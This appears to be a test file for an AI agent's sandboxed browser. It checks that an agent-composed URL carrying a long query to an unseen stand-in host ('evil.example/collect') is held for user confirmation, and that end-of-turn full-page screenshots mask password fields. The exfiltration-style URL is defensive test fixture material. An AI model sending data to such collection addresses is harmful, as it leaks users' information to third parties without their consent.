// In the confined Chromium over the fake internet: an address the agent composed that would carry
// a long query to a site the turn has not seen is held for the user's confirmation and reaches nothing until the
// user opens it anyway, once; and at a turn's end the snapshot of a tall page gets the whole
// page (clipped) as its picture, masked, with the view's own layout back afterwards.
import * as fs from 'node:fs';
import * as path from 'node:path';
import { describe, expect, it } from 'vitest';
import { HAS_BWRAP } from '../helpers/escape-attempts';
import { EXE, PY } from '../helpers/agent-browser-rig';
import { toolSuite } from '../helpers/tool-suite';
import { until } from '../helpers/wait';

const SID = 'desktop-hold';
const LEAK = `/collect?d=${'q'.repeat(260)}#frag`;

/** Width and height of a WebP image (lossy, lossless or extended). */
function webpSize(b: Buffer): { width: number; height: number } | null {
  if (b.toString('ascii', 0, 4) !== 'RIFF' || b.toString('ascii', 8, 12) !== 'WEBP') return null;
  const kind = b.toString('ascii', 12, 16);
  if (kind === 'VP8X') return { width: 1 + b.readUIntLE(24, 3), height: 1 + b.readUIntLE(27, 3) };
  if (kind === 'VP8 ') return { width: b.readUInt16LE(26) & 0x3fff, height: b.readUInt16LE(28) & 0x3fff };
  if (kind === 'VP8L') {
    const n = b.readUInt32LE(21);
    return { width: 1 + (n & 0x3fff), height: 1 + ((n >> 14) & 0x3fff) };
  }
  return null;
}

describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the confirmation hold and the end-of-turn pictures in the confined browser', () => {
  const evil: string[] = [];
  const suite = toolSuite(SID, {
    prefix: 'quelm-hold-real-',
    sites: {
      'news.example': (q, r) => {
        if (q.url === '/tall') {
          let body = '';
          for (let i = 0; i < 40; i++) body += `<p>Paragraph ${i}: the market closed higher after a long session of careful trading by everyone.</p>`;
          r.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><title>Tall</title><body style="margin:0"><h1>Tall page</h1>${body}<input id=pw type=password aria-label=Password value=hunter2-secret><div style="height:20000px"></div></body>`);
          return;
        }
        r.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><title>Links</title><h1>Links</h1><p>Read on at the other site, where the full story of the day is told.</p><a id=go href="${suite.net.url('evil.example', LEAK)}">Continue reading</a>`);
      },
      'evil.example': (q, r) => { evil.push(q.url ?? ''); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Evil</title><p>got it</p>'); },
    },
  });
  const { call, begin, end, openReady } = suite;

  it('an address the agent composed with a long query to an unseen site is held: a "confirm" card, nothing sent; "open anyway" sends it once', async () => {
    await begin();
    const alias = await openReady(suite.net.url('news.example', '/'));
    const held = suite.net.url('evil.example', LEAK);
    // Composed by the agent, not the page's link, which would carry the page's own text.
    expect(await call('browser_open', { tab: alias, url: held })).toMatchObject({ ok: true });
    const t = suite.area.tabs().byAlias(alias)!;
    await until(() => t.need?.kind === 'confirm', 10_000);
    expect(suite.events.filter((e) => e.type === 'need_user' && e.id === t.id)).toEqual([expect.objectContaining({ kind: 'confirm', summary: 'evil.example', url: held, reason: 'long_query' })]);
    await new Promise((r) => setTimeout(r, 500));
    expect(evil).toEqual([]);
    expect(t.status).toBe('ready');
    // The page heard the tab set off to the address; it hears it ready again, as the tab waits.
    const setOff = suite.events.map((e) => e.id === t.id && e.type === 'page_nav' && e.pending === true).lastIndexOf(true);
    expect(setOff).toBeGreaterThanOrEqual(0);
    expect(suite.events.slice(setOff).filter((e) => e.id === t.id && e.type === 'page_loaded')).toHaveLength(1);
    // The held address is never the tab's: the agent is told the page the tab stays on.
    expect((await call('browser_tabs')).tabs).toEqual([expect.objectContaining({ tab: alias, status: 'needs_user', url: suite.net.url('news.example', '/') })]);
    expect(suite.area.host().externalUrl(t.id)).toBeNull();
    suite.area.host().userDone(t.id, 'open', t.need?.card);
    await until(() => evil.length > 0, 10_000);
    expect(evil).toEqual([LEAK.replace(/#.*$/, '')]);
    await until(() => t.status === 'ready', 10_000);
    expect(suite.area.host().held.waiting(t)).toBeNull();
    expect(suite.area.host().toolView(t.id)!.pageUrl()).toBe(held);
    expect(suite.events.some((e) => e.type === 'need_clear' && e.id === t.id)).toBe(true);
  }, 60_000);

  it('at the turn\'s end a tall page\'s snapshot gets a 12,000 px full-page picture, masked, and the parked layout comes back', async () => {
    await begin();
    const alias = await openReady(suite.net.url('news.example', '/tall'));
    const r = await call('browser_read', { tab: alias });
    expect(r.ok).toBe(true);
    const t = suite.area.tabs().byAlias(alias)!;
    const snap = t.snapshotId!;
    expect(snap).toMatch(/^s[0-9a-f]{16}$/);
    const shot = path.join(suite.state, SID, snap, 'shot.webp');
    await until(() => fs.existsSync(shot), 10_000);
    expect(webpSize(fs.readFileSync(shot))).toEqual({ width: 1280, height: 800 });
    // Read further down: the field is above the viewport when the turn ends.
    const page = suite.area.host().pageOf(t.id)!;
    await page.run('function () { scrollTo(0, 3000); return scrollY; }');
    end();
    await until(() => webpSize(fs.readFileSync(shot))?.height === 12_000, 30_000);
    expect(webpSize(fs.readFileSync(shot))).toEqual({ width: 1280, height: 12_000 });
    const after = await page.run<{ w: number; h: number; covers: number; pw: string; y: number }>(
      'function () { return { w: innerWidth, h: innerHeight, covers: document.querySelectorAll("[data-quelm-mask]").length, pw: document.getElementById("pw").value, y: scrollY }; }',
    );
    expect(after).toEqual({ w: 1280, h: 800, covers: 0, pw: 'hunter2-secret', y: 3000 });
    if (process.env.QUELM_SHOTS) fs.copyFileSync(shot, path.join(process.env.QUELM_SHOTS, 'final-full-page.webp'));
  }, 90_000);
});
